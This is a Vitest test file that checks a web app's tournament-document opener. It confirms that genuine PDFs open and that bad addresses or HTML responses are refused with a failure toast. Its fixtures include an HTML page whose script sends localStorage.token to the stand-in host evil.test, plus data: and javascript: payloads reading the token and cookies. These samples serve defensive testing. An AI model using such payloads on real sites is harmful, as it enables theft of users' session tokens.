/*
 * Runs openTournamentDocument with the real web download and viewer functions, while fetch,
 * URL.createObjectURL and window.open are replaced so that a test can see what was requested and
 * what was shown. Before each test the fake platform is rebuilt and the recording arrays are
 * emptied, so no case sees another's traffic. One table expects a PDF to open without a toast; the
 * other expects a single failure toast and no window. Both end by checking that the loading
 * indicator is gone.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { setPlatform } from '@/platform'
import { createFakePlatform, type FakePlatform } from '@/platform/fake'
import { webDownloadFile, webOpenDocument } from '@/platform/media/transfer'
import { openTournamentDocument } from './document'

// The document rule as the browser runs it: the web download and viewer on a fake phone's other parts.
const PDF_BYTES = '%PDF-1.4\n%âãÏÓ\n1 0 obj'
const PAGE = '<!doctype html><script>fetch("https://evil.test/?t=" + localStorage.token)</script>'

/**
 * Keyed by the exact address asked for; status falls back to 200. The 404 entry carries real PDF
 * bytes, so only its status can refuse it.
 */
const served: Record<string, { body: string; type: string; status?: number }> = {
  'https://files.test/rules.pdf': { body: PDF_BYTES, type: 'application/pdf' },
  'http://files.test/rules': { body: PDF_BYTES, type: 'application/octet-stream' },
  'https://files.test/page': { body: PAGE, type: 'text/html' },
  'https://files.test/fake.pdf': { body: PAGE, type: 'text/html; charset=utf-8' },
  'https://files.test/untyped.pdf': { body: PAGE, type: '' },
  'https://files.test/gone.pdf': { body: PDF_BYTES, type: 'application/pdf', status: 404 },
}

let fake: FakePlatform
let fetched: string[]
let opened: string[]
let openedBlobs: Blob[]

beforeEach(() => {
  fake = createFakePlatform()
  Object.assign(fake, { downloadFile: webDownloadFile, openDocument: webOpenDocument })
  setPlatform(fake)
  fetched = []
  opened = []
  openedBlobs = []
  vi.stubGlobal('fetch', async (url: string) => {
    fetched.push(url)
    const file = served[url]
    // As in a browser, an unreachable host rejects with a TypeError, whereas an HTTP error status
    // still resolves.
    if (!file) throw new TypeError('Failed to fetch')
    return new Response(new Blob([file.body], { type: file.type }), { status: file.status ?? 200 })
  })
  // Bound before the spy goes in: calling URL.createObjectURL from inside the mock would call the
  // mock again without end.
  const createObjectURL = URL.createObjectURL.bind(URL)
  vi.spyOn(URL, 'createObjectURL').mockImplementation((blob) => {
    openedBlobs.push(blob as Blob)
    return createObjectURL(blob as Blob)
  })
  // window.open gives null for a blocked window, so the stub returns an object to pass for an
  // opened one.
  vi.spyOn(window, 'open').mockImplementation((url) => {
    opened.push(String(url))
    return {} as Window
  })
})
afterEach(() => {
  vi.unstubAllGlobals()
  vi.restoreAllMocks()
})

describe('the tournament document', () => {
  it.each([
    ['an https PDF', 'https://files.test/rules.pdf'],
    ['an http address answering PDF bytes under another type', 'http://files.test/rules'],
  ])('opens %s, as application/pdf', async (_, url) => {
    await openTournamentDocument(url)
    expect(fake.toasts.map((t) => t.title)).toEqual([])
    expect(opened).toHaveLength(1)
    const shown = openedBlobs.at(-1)!
    expect(shown.type).toBe('application/pdf')
    expect(await shown.text()).toBe(PDF_BYTES)
    expect(fake.loading).toBe(false)
  })

  it.each([
    ['a data: page', 'data:text/html,<script>alert(localStorage.token)</script>', false],
    ['a javascript: address', 'javascript:alert(document.cookie)', false],
    ['an address that is not an address', 'http://[::1', false],
    ['an https page served as the document', 'https://files.test/page', true],
    ['a PDF address answering HTML', 'https://files.test/fake.pdf', true],
    ['a PDF address answering untyped HTML', 'https://files.test/untyped.pdf', true],
    ['a missing document', 'https://files.test/gone.pdf', true],
    ['an unreachable host', 'https://down.test/rules.pdf', true],
  ])('says "下载失败" for %s and opens nothing', async (_, url, isFetched) => {
    await openTournamentDocument(url)
    expect(fake.toasts.map((t) => t.title)).toEqual(['下载失败'])
    expect(opened).toEqual([])
    // The first three addresses must be refused before any request goes out; the others are
    // fetched once and fail afterwards.
    expect(fetched).toEqual(isFetched ? [url] : [])
    expect(fake.loading).toBe(false)
  })
})
